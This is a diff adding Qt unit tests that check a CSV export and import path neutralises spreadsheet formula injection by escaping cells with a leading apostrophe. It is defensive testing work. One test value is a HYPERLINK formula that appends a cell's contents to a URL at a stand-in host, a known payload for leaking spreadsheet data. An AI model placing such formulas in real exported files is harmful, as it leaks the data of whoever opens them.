@@ -236,6 +236,65 @@ private slots:
         QCOMPARE(target.set.currentRow(), 0);
     }
 
+    // A name a spreadsheet would run as a formula goes out with a leading
+    // apostrophe, and the import takes exactly that apostrophe off again.
+    void namesSurviveASpreadsheetAndTheRoundTrip_data()
+    {
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("field"); // as written, ";" between fields
+
+        QTest::newRow("sum") << "=1+1" << "'=1+1";
+        QTest::newRow("link") << "=HYPERLINK(\"http://x.example/?\"&A1;\"klik\")"
+                              << "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"klik\"\")\"";
+        QTest::newRow("at") << "@SUM(A1)" << "'@SUM(A1)";
+        QTest::newRow("plus") << "+1" << "'+1";
+        QTest::newRow("minus") << "-x" << "'-x";
+        QTest::newRow("apostrophe") << "'abc" << "''abc";
+        QTest::newRow("apostrophes and formula") << "''=x" << "'''=x";
+        QTest::newRow("tab first") << "\t=1+1" << "'\t=1+1";
+        QTest::newRow("carriage return first") << "\r=1+1" << "\"'\r=1+1\"";
+        QTest::newRow("ordinary") << "Tc-99m" << "Tc-99m";
+        QTest::newRow("Polish letters") << "Źródło Cs-137" << "Źródło Cs-137";
+        QTest::newRow("equals later") << "a=b" << "a=b";
+    }
+
+    void namesSurviveASpreadsheetAndTheRoundTrip()
+    {
+        QFETCH(QString, name);
+        QFETCH(QString, field);
+        Table source(QList<fixture::Row>{{name, -1.5, 0.25}});
+        m_saveAnswer = filePath(QStringLiteral("nazwy.csv"));
+        source.exportCsv();
+        QCOMPARE(m_errors, QStringList());
+        QCOMPARE(fixture::fileBytes(m_saveAnswer),
+                 "\xEF\xBB\xBFNazwa;Aktywnosc;Polrozpad\r\n" + (field + QStringLiteral(";-1,5;0,25\r\n")).toUtf8());
+
+        Table target(QList<fixture::Row>{});
+        m_openAnswer = m_saveAnswer;
+        target.importCsv();
+        QCOMPARE(m_errors, QStringList());
+        QCOMPARE(target.shownRows(), QStringList{name + QStringLiteral("|-1,5|0,25")});
+        QCOMPARE(fixture::fileRows(target.file), fixture::fileRows(source.file));
+    }
+
+    // Numbers are never marked, whatever their sign; text that another
+    // program left in a number column is.
+    void onlyTextIsMarked()
+    {
+        Table table(QList<fixture::Row>{{QStringLiteral("A"), -2.0, -0.5},
+                                        {QStringLiteral("B"), QStringLiteral("=2+3"), QStringLiteral("-")},
+                                        {QStringLiteral("C"), QStringLiteral("-7"), QVariant()}});
+        m_saveAnswer = filePath(QStringLiteral("liczby.csv"));
+        table.exportCsv();
+        QCOMPARE(m_errors, QStringList());
+        QCOMPARE(fixture::fileBytes(m_saveAnswer),
+                 QByteArrayLiteral("\xEF\xBB\xBF"
+                                   "Nazwa;Aktywnosc;Polrozpad\r\n"
+                                   "A;-2;-0,5\r\n"
+                                   "B;'=2+3;'-\r\n"
+                                   "C;-7;\r\n"));
+    }
+
     void rowsFromText_data()
     {
         QTest::addColumn<QString>("text");
